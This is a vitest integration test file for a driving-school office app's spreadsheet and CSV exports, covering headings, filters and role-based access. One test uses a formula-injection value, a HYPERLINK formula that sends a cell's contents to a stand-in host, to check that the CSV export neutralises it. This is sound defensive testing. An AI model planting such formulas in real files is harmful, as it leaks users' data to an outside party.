import ExcelJS from 'exceljs';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { StudentPage } from '../../src/office/schemas.js';
import type { HoursLists, StudentHours } from '../../src/office/training-hours-schemas.js';
import { arrangeLesson, enrolStudent, enterPastExam, enterPastLesson } from '../../src/school-ops/index.js';
import { addStaff } from '../../src/school-ops/staff.js';
import { DEMO_COACHES } from '../../src/seed/demo-accounts.js';
import { startTestServer, type TestServer } from './harness.js';
import { OfficeClient, testIdCard } from './office-client.js';

let server: TestServer;
const PASSWORD = 'office-pass-1';

beforeAll(async () => {
  server = await startTestServer();
  const coach = await server.school.db.selectFrom('coaches').select('id').where('name', '=', DEMO_COACHES.field.name).executeTakeFirstOrThrow();
  await addStaff(server.services, { username: 'x-head', name: '管理员', role: 'administrator', coachId: null, password: PASSWORD });
  await addStaff(server.services, { username: 'x-clerk', name: '前台', role: 'office', coachId: null, password: PASSWORD });
  await addStaff(server.services, { username: 'x-coach', name: DEMO_COACHES.field.name, role: 'coach', coachId: coach.id, password: PASSWORD });
});
afterAll(() => server?.close());

async function signedIn(username: string): Promise<OfficeClient> {
  const client = new OfficeClient(server.url);
  expect((await client.login(username, PASSWORD)).status).toBe(200);
  return client;
}

/** Every row of the workbook's first sheet as the texts a spreadsheet shows. */
async function sheetRows(data: Buffer): Promise<string[][]> {
  const workbook = new ExcelJS.Workbook();
  await workbook.xlsx.load(data as unknown as ArrayBuffer);
  const rows: string[][] = [];
  workbook.worksheets[0]?.eachRow((row) => rows.push((row.values as unknown[]).slice(1).map((v) => (v === undefined || v === null ? '' : String(v)))));
  return rows;
}

/** A CSV of ours back into rows: its fields are quoted only when they hold a comma, quote or line break. */
function csvRows(data: Buffer): string[][] {
  const text = data.toString('utf8');
  expect(text.startsWith('\uFEFF')).toBe(true);
  return text
    .slice(1)
    .split('\r\n')
    .filter(Boolean)
    .map((line) => [...line.matchAll(/("(?:[^"]|"")*"|[^,]*)(?:,|$)/g)].map((m) => (m[1] ?? '').replace(/^"|"$/g, '').replaceAll('""', '"')).slice(0, -1));
}

describe('list exports', () => {
  it('writes the students of the page’s filters to an .xlsx that a spreadsheet library reads back in Chinese', async () => {
    const clerk = await signedIn('x-clerk');
    const listed = (await clerk.get<StudentPage>('/students?stage=2&pageSize=200')).body.students;
    const all = (await clerk.get<StudentPage>('/students?pageSize=200')).body.students;
    expect(listed.length).toBeGreaterThan(0);
    expect(listed.length).toBeLessThan(all.length);

    const file = await clerk.download('/students/export?stage=2&format=xlsx');
    expect(file.status).toBe(200);
    expect(file.headers['content-type']).toBe('application/vnd.openxmlformats-officedocument.spreadsheetml.sheet');
    expect(file.headers['content-disposition']).toContain(`filename*=UTF-8''${encodeURIComponent('学员-2026-05-13.xlsx')}`);
    const [headings, ...rows] = await sheetRows(file.body);
    expect(headings).toEqual(['学号', '姓名', '手机号', '身份证号', '报名日期', '科目二教练', '科目三教练', '阶段', '状态']);
    expect(rows.map((r) => [r[0], r[1], r[2], r[7]])).toEqual(listed.map((s) => [s.studentNo, s.name, s.phone, '科目二']));
  });

  it('neutralises a cell a spreadsheet would run as a formula, in the CSV of the notices', async () => {
    const clerk = await signedIn('x-clerk');
    const hostile = '=HYPERLINK("http://x.example/?"&A1,"点这里")';
    expect((await clerk.post('/notices', { audience: { kind: 'all' }, text: hostile })).status).toBe(200);
    const file = await clerk.download('/notices/export?format=csv');
    expect(file.headers['content-type']).toBe('text/csv; charset=utf-8');
    const [headings, ...rows] = csvRows(file.body);
    expect(headings).toEqual(['发送时间', '内容', '发给', '已读']);
    expect(rows.map((r) => r[1])).toContain(`'${hostile}`);
    expect(rows.every((r) => !r.some((cell) => /^[=+\-@]/.test(cell)))).toBe(true);
  });

  it.each([
    ['a coach', 'x-coach', '/audit/export?format=csv', 403],
    ['a coach', 'x-coach', '/ratings/export?format=xlsx', 403],
    ['a coach', 'x-coach', '/notices/export?format=csv', 403],
    ['office staff', 'x-clerk', '/audit/export?format=csv', 403],
    ['an administrator', 'x-head', '/audit/export?format=xlsx', 200],
    ['office staff', 'x-clerk', '/students/export?format=pdf', 400],
  ])('answers %s asking for %s with %i', async (_who, username, path, status) => {
    const client = await signedIn(username);
    expect((await client.download(path)).status).toBe(status);
  });

  it('gives a coach only their own students, as their list does', async () => {
    const coach = await signedIn('x-coach');
    const own = (await coach.get<StudentPage>('/students?pageSize=200')).body.students.map((s) => s.studentNo);
    const [, ...rows] = csvRows((await coach.download('/students/export?format=csv')).body);
    expect(rows.map((r) => r[0])).toEqual(own);
  });

  it("downloads the hours page's lists and a student's records as the console shows them, to whom it shows them", async () => {
    // One student of the field coach with subject two's hours complete, and one lesson never checked out.
    const ctx = server.services;
    const { id: coachId } = await server.school.db.selectFrom('coaches').select('id').where('name', '=', DEMO_COACHES.field.name).executeTakeFirstOrThrow();
    const { id: studentId } = await enrolStudent(ctx, {
      studentNo: 'H0001',
      name: '钱满时',
      phone: '13700000301',
      idCard: testIdCard(301),
      password: 'student-pass',
      registeredOn: '2026-03-01',
      coach2Id: coachId,
    });
    await enterPastExam(ctx, { studentId, subject: 1, examDate: '2026-03-20', passed: true });
    for (let day = 1; day <= 8; day++) await enterPastLesson(ctx, { studentId, coachId, subject: 2, day: `2026-04-0${day}`, slot: 1 });
    const { lessonId } = await arrangeLesson(ctx, { studentId, coachId, subject: 2, day: '2026-05-12', slot: 1, coachPresent: true });
    await server.school.db.updateTable('lessons').set({ checkin_at: '2026-05-12 08:00:00' }).where('id', '=', lessonId).execute();

    const clerk = await signedIn('x-clerk');
    const { ready, anomalies } = (await clerk.get<HoursLists>('/training-hours')).body;
    expect(ready).toContainEqual(expect.objectContaining({ studentId, part: 2 }));
    expect(anomalies).toContainEqual(expect.objectContaining({ lessonId, voided: true }));
    const [readyHeadings, ...readyRows] = csvRows((await clerk.download('/training-hours/ready/export?format=csv')).body);
    expect(readyHeadings).toEqual(['教练', '学号', '学员', '科目', '已完成学时', '应完成学时']);
    expect(readyRows).toEqual(ready.map((r) => [r.coach, r.studentNo, r.student, `科目${'一二三四'[r.part - 1]}`, String(r.done), String(r.required)]));
    const [, ...anomalyRows] = csvRows((await clerk.download('/training-hours/anomalies/export?format=csv')).body);
    expect(anomalyRows.map((r) => [r[1], r[3], r[7]])).toEqual(anomalies.map((r) => [r.studentNo, r.day, String(r.minutes)]));

    const { records } = (await clerk.get<StudentHours>(`/students/${studentId}/training-records`)).body;
    const file = await clerk.download(`/students/${studentId}/training-records/export?format=xlsx`);
    expect(file.status).toBe(200);
    const [headings, ...rows] = await sheetRows(file.body);
    expect(headings).toEqual(['日期', '科目', '教练', '车辆', '场地', '开始', '结束', '分钟', '学时', '依据', '说明', '情况']);
    expect(records).toHaveLength(9);
    expect(rows.map((r) => [r[0], r[5], r[8], r[9], r[11] ?? ''])).toEqual(
      records.map((r) => [r.day, r.start, String(r.hours), r.evidence, r.voided ? `不计：${r.voidReason}` : '']),
    );

    // A coach's account downloads no student of another coach.
    const other = await server.school.db
      .selectFrom('students')
      .select('id')
      .where((eb) => eb.and([eb('coach2_id', 'is', null), eb('coach3_id', 'is', null)]))
      .executeTakeFirstOrThrow();
    expect((await (await signedIn('x-coach')).download(`/students/${other.id}/training-records/export?format=csv`)).status).toBe(404);
  });
});
